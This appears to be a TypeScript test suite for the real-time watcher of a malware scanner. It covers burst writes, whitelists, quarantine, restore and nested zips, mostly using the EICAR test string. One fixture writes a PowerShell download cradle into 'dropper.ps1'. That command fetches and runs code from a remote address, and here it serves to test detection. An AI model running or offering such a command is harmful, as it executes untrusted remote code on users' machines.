import { test } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import {
  appendFileSync,
  existsSync,
  mkdirSync,
  readFileSync,
  renameSync,
  rmSync,
  unlinkSync,
  writeFileSync,
} from 'node:fs';
import { join } from 'node:path';
import { strToU8, zipSync } from 'fflate';
import { EICAR_MARKER } from '../../app/engine/judge.js';
import type { Detection } from '../../app/engine/types.js';
import { openChannel, sleep, until, type Channel, type ChannelOptions } from './channel.js';

const SETTLE_MS = 100;
/** For the cases where the test's own steps must all land inside one settle delay: long enough that a
 * busy machine pausing the test between two writes cannot split them. */
const LONG_SETTLE_MS = 1500;

/** A channel whose home has a Downloads folder, with the watch started through the command. */
async function watching(options: ChannelOptions = {}): Promise<{ ch: Channel; downloads: string }> {
  const ch = await openChannel({ watch: { settleMs: SETTLE_MS }, ...options });
  const downloads = join(ch.home, 'Downloads');
  mkdirSync(join(downloads, 'sub'), { recursive: true });
  assert.deepEqual(await ch.call('realtime:set', true), { ok: true, on: true });
  return { ch, downloads };
}

const hitsFor = (ch: Channel, path: string) =>
  ch.events.filter(([n, p]) => n === 'watch:hit' && (p as Detection).path === path);

test('a burst of writes to one file gives one check; files in sub-folders and new folders are judged', async () => {
  const { ch, downloads } = await watching({ watch: { settleMs: LONG_SETTLE_MS } });
  try {
    const burst = join(downloads, 'burst.txt');
    writeFileSync(burst, EICAR_MARKER);
    for (let i = 0; i < 9; i++) appendFileSync(burst, ` more ${i}`);
    const nested = join(downloads, 'sub', 'nested.txt');
    writeFileSync(nested, EICAR_MARKER);
    // A folder that appears with a file already in it.
    const fresh = join(downloads, 'fresh', 'deeper');
    mkdirSync(fresh, { recursive: true });
    writeFileSync(join(fresh, 'inside.txt'), EICAR_MARKER);

    await until(() => [burst, nested, join(fresh, 'inside.txt')].every((p) => hitsFor(ch, p).length > 0));
    await sleep(LONG_SETTLE_MS * 2);
    assert.equal(hitsFor(ch, burst).length, 1, 'one check for the burst');
    const [, record] = hitsFor(ch, burst)[0]!;
    assert.equal((record as Detection).severity, 'high');
    await ch.engine.dispose();
    const log = readFileSync(join(ch.root, 'data', 'Halvorin', 'Quorvex', 'quorvex.log'), 'utf8');
    assert.match(log, new RegExp(`watch detected ${nested} :: \\[特征\\] EICAR 测试签名\\n`));
  } finally {
    await ch.close();
  }
});

test('a file deleted before its check and whitelisted files give no hit', async () => {
  const { ch, downloads } = await watching({ watch: { settleMs: LONG_SETTLE_MS } });
  try {
    const gone = join(downloads, 'gone.txt');
    writeFileSync(gone, EICAR_MARKER);
    unlinkSync(gone);
    const byPath = join(downloads, 'Trusted.TXT');
    ch.engine.markSafe(byPath.toUpperCase());
    writeFileSync(byPath, EICAR_MARKER);
    const byDigest = join(downloads, 'sub', 'digest.txt');
    const content = `${EICAR_MARKER} known`;
    ch.engine.markSafe('/elsewhere', { sha256: createHash('sha256').update(content).digest('hex') });
    writeFileSync(byDigest, content);
    // The control file is judged after the others: once its hit is in, theirs would have been too.
    const control = join(downloads, 'control.txt');
    await sleep(20);
    writeFileSync(control, EICAR_MARKER);
    await ch.next('watch:hit', (p) => (p as Detection).path === control);
    await sleep(LONG_SETTLE_MS);
    assert.deepEqual(
      [gone, byPath, byDigest].map((p) => hitsFor(ch, p).length),
      [0, 0, 0],
    );
  } finally {
    await ch.close();
  }
});

test('switching off during the settle delay drops the check', async () => {
  // A long settle, so switching off lands well after the notification and well before the check.
  const { ch, downloads } = await watching({ watch: { settleMs: LONG_SETTLE_MS * 2 } });
  try {
    const dropped = join(downloads, 'dropped.txt');
    writeFileSync(dropped, EICAR_MARKER);
    await sleep(LONG_SETTLE_MS / 3);
    assert.deepEqual(await ch.call('realtime:set', false), { ok: true, on: false });
    await sleep(LONG_SETTLE_MS * 2);
    assert.equal(hitsFor(ch, dropped).length, 0);
  } finally {
    await ch.close();
  }
});

test('switching on twice answers "already" with one event; switching off while off still announces it', async () => {
  const ch = await openChannel({ watch: { settleMs: SETTLE_MS } });
  try {
    mkdirSync(join(ch.home, 'Documents'));
    assert.deepEqual(await ch.call('realtime:set', true), { ok: true, on: true });
    assert.deepEqual(await ch.call('realtime:set', true), { ok: true, already: true });
    assert.equal(ch.engine.getStatus().realtime, true);
    assert.equal(ch.engine.getStatus().settings.realtime, true);
    assert.deepEqual(await ch.call('realtime:set', false), { ok: true, on: false });
    assert.deepEqual(await ch.engine.stopWatch(), { ok: true, on: false });
    assert.deepEqual(
      ch.events.filter(([n]) => n === 'realtime'),
      [
        ['realtime', { on: true }],
        ['realtime', { on: false }],
        ['realtime', { on: false }],
      ],
    );
    assert.equal(
      JSON.parse(readFileSync(join(ch.root, 'data', 'Halvorin', 'Quorvex', 'settings.json'), 'utf8'))
        .realtime,
      false,
    );
  } finally {
    await ch.close();
  }
});

test('automatic quarantine moves a detected file after its "watch:hit"', async () => {
  const { ch, downloads } = await watching({ settings: { autoQuarantine: true } });
  try {
    const file = join(downloads, 'dropper.ps1');
    writeFileSync(file, 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/x")');
    const hit = (await ch.next('watch:hit')) as Detection;
    assert.equal(hit.quarantined, undefined);
    assert.deepEqual({ score: hit.score, severity: hit.severity }, { score: 10, severity: 'low' });
    await until(() => ch.engine.getStatus().stats.quarantined === 1);
    assert.equal(existsSync(file), false);
    const [record] = await ch.engine.listQuarantine();
    assert.deepEqual({ original: record?.original, hits: record?.hits }, { original: file, hits: hit.hits });
  } finally {
    await ch.close();
  }
});

test('init starts the watch exactly when the stored realtime setting is on', async () => {
  for (const realtime of [true, false]) {
    const ch = await openChannel({ watch: { settleMs: SETTLE_MS }, settings: { realtime } });
    try {
      const status = ch.engine.getStatus();
      assert.deepEqual(
        { realtime: status.realtime, setting: status.settings.realtime, events: ch.events },
        { realtime, setting: realtime, events: realtime ? [['realtime', { on: true }]] : [] },
        `realtime ${realtime}`,
      );
    } finally {
      await ch.close();
    }
  }
});

test('a target folder made after the start, or removed and made again, is watched with what it holds', async (t) => {
  const ch = await openChannel({ watch: { settleMs: SETTLE_MS } });
  const hitAt = (path: string) => ch.next('watch:hit', (p) => (p as Detection).path === path);
  try {
    assert.deepEqual(await ch.call('realtime:set', true), { ok: true, on: true });
    const downloads = join(ch.home, 'Downloads');
    const steps: Array<[string, () => string]> = [
      // The first download makes the folder and writes the file at once.
      [
        'made later',
        () => {
          mkdirSync(downloads);
          writeFileSync(join(downloads, 'first.txt'), EICAR_MARKER);
          return join(downloads, 'first.txt');
        },
      ],
      // A folder moved into place arrives with its files and no notification for them.
      [
        'removed and moved back with a file in it',
        () => {
          rmSync(downloads, { recursive: true });
          const staged = join(ch.root, 'staged');
          mkdirSync(join(staged, 'inner'), { recursive: true });
          writeFileSync(join(staged, 'inner', 'held.txt'), EICAR_MARKER);
          renameSync(staged, downloads);
          return join(downloads, 'inner', 'held.txt');
        },
      ],
      // The whole home goes away and comes back: the watch climbs up and down again.
      [
        'home removed and made again',
        () => {
          rmSync(ch.home, { recursive: true });
          mkdirSync(downloads, { recursive: true });
          writeFileSync(join(downloads, 'again.txt'), EICAR_MARKER);
          return join(downloads, 'again.txt');
        },
      ],
    ];
    for (const [name, step] of steps) {
      // Each step waits for the one before it to be seen, so the folders it replaces were watched.
      // The step is synchronous: its hit cannot come before the wait for it is set up.
      await t.test(name, async () => void (await hitAt(step())));
    }
    // A file written later into the new folder comes through its own notification.
    const later = join(downloads, 'later.txt');
    const hit = hitAt(later);
    writeFileSync(later, EICAR_MARKER);
    await hit;
  } finally {
    await ch.close();
  }
});

test('restore is flagged again by the watch; "restore and allow" is not, and a refused one allows nothing', async () => {
  const { ch, downloads } = await watching({ quarantine: { listCacheMs: 0 } });
  try {
    const quarantined = async (name: string): Promise<{ path: string; id: string }> => {
      const path = join(downloads, name);
      writeFileSync(path, EICAR_MARKER);
      await until(() => hitsFor(ch, path).length > 0);
      const reply = (await ch.call('quarantine:file', { path, hits: ['[特征] EICAR'] })) as { ok: boolean };
      assert.equal(reply.ok, true);
      const entry = (await ch.engine.listQuarantine()).find((q) => q.original === path)!;
      return { path, id: entry.id };
    };

    const plain = await quarantined('Plain.COM');
    assert.deepEqual(await ch.call('quarantine:restore', plain.id), { ok: true });
    await until(() => hitsFor(ch, plain.path).length === 2);

    const allowed = await quarantined('Allowed.COM');
    assert.deepEqual(await ch.call('quarantine:restore-allow', allowed.id), { ok: true });
    assert.equal(readFileSync(allowed.path, 'utf8'), EICAR_MARKER);
    assert.deepEqual(await ch.call('whitelist:list'), [allowed.path], 'the path, as it is on disk');
    // A file written after the restore is judged and reported, so the restored one had its turn too.
    const later = join(downloads, 'later.com');
    writeFileSync(later, EICAR_MARKER);
    await until(() => hitsFor(ch, later).length > 0);
    await sleep(SETTLE_MS * 3);
    assert.equal(hitsFor(ch, allowed.path).length, 1, 'only the hit from before the quarantine');
    const scan = (await ch.scan('scan:paths', [downloads])) as { results: Detection[] };
    assert.deepEqual(
      scan.results.map((r) => r.path).sort(),
      [later, plain.path].sort(),
      'a scan passes over it as well',
    );

    // The way back is taken: the restore is refused and the whitelist is as it was.
    const refused = await quarantined('Refused.COM');
    writeFileSync(refused.path, 'a new file the user made');
    const reply = (await ch.call('quarantine:restore-allow', refused.id)) as { ok: boolean };
    assert.equal(reply.ok, false);
    assert.deepEqual(await ch.call('whitelist:list'), [allowed.path]);
    assert.deepEqual(await ch.call('quarantine:restore-allow', 'q-0-none'), {
      ok: false,
      error: 'not found',
    });
  } finally {
    await ch.close();
  }
});

test('files already in the watched folders when the watch starts are checked, once, and said to be found at start', async () => {
  const ch = await openChannel({ watch: { settleMs: SETTLE_MS } });
  try {
    const downloads = join(ch.home, 'Downloads');
    mkdirSync(join(downloads, 'deep', 'er'), { recursive: true });
    const waiting = [join(downloads, 'one.com'), join(downloads, 'deep', 'er', 'two.com')];
    for (const f of waiting) writeFileSync(f, EICAR_MARKER);
    writeFileSync(join(downloads, 'clean.txt'), 'nothing to see');
    // Older than the start by more than the file clock's lag.
    await sleep(50);
    assert.deepEqual(await ch.call('realtime:set', true), { ok: true, on: true });
    await until(() => waiting.every((f) => hitsFor(ch, f).length > 0));
    // A file arriving now is the watch's: judged after its settle delay, not by the start-up check.
    const late = join(downloads, 'late.com');
    writeFileSync(late, EICAR_MARKER);
    await until(() => hitsFor(ch, late).length > 0);
    const hits = ch.events
      .filter(([n]) => n === 'watch:hit')
      .map(([, p]) => p as Detection & { atStart?: boolean });
    assert.deepEqual(
      hits.map((h) => [h.path, h.atStart === true]).sort(),
      [...waiting.map((f) => [f, true]), [late, false]].sort(),
    );
  } finally {
    await ch.close();
  }
});

test('a deflated zip holding the EICAR file, downloaded into ~/Downloads, is detected and quarantined whole', async () => {
  const { ch, downloads } = await watching({ settings: { autoQuarantine: true } });
  try {
    const archive = join(downloads, 'invoice.zip');
    const inner = zipSync({ 'eicar.com': strToU8(EICAR_MARKER) });
    writeFileSync(archive, zipSync({ 'inner.zip': inner }, { level: 6 }));
    await until(() => hitsFor(ch, archive).length > 0);
    const [, record] = hitsFor(ch, archive)[0]!;
    assert.deepEqual(
      { hits: (record as Detection).hits, members: (record as Detection).members?.map((m) => m.name) },
      { hits: ['[特征] EICAR 测试签名'], members: ['invoice.zip › inner.zip › eicar.com'] },
    );
    // Quarantine acts on the outer file.
    await until(() => ch.engine.getStatus().stats.quarantined === 1);
    assert.equal(existsSync(archive), false);
    const listed = (await ch.call('quarantine:list')) as Array<{ original: string }>;
    assert.deepEqual(
      listed.map((r) => r.original),
      [archive],
    );
  } finally {
    await ch.close();
  }
});
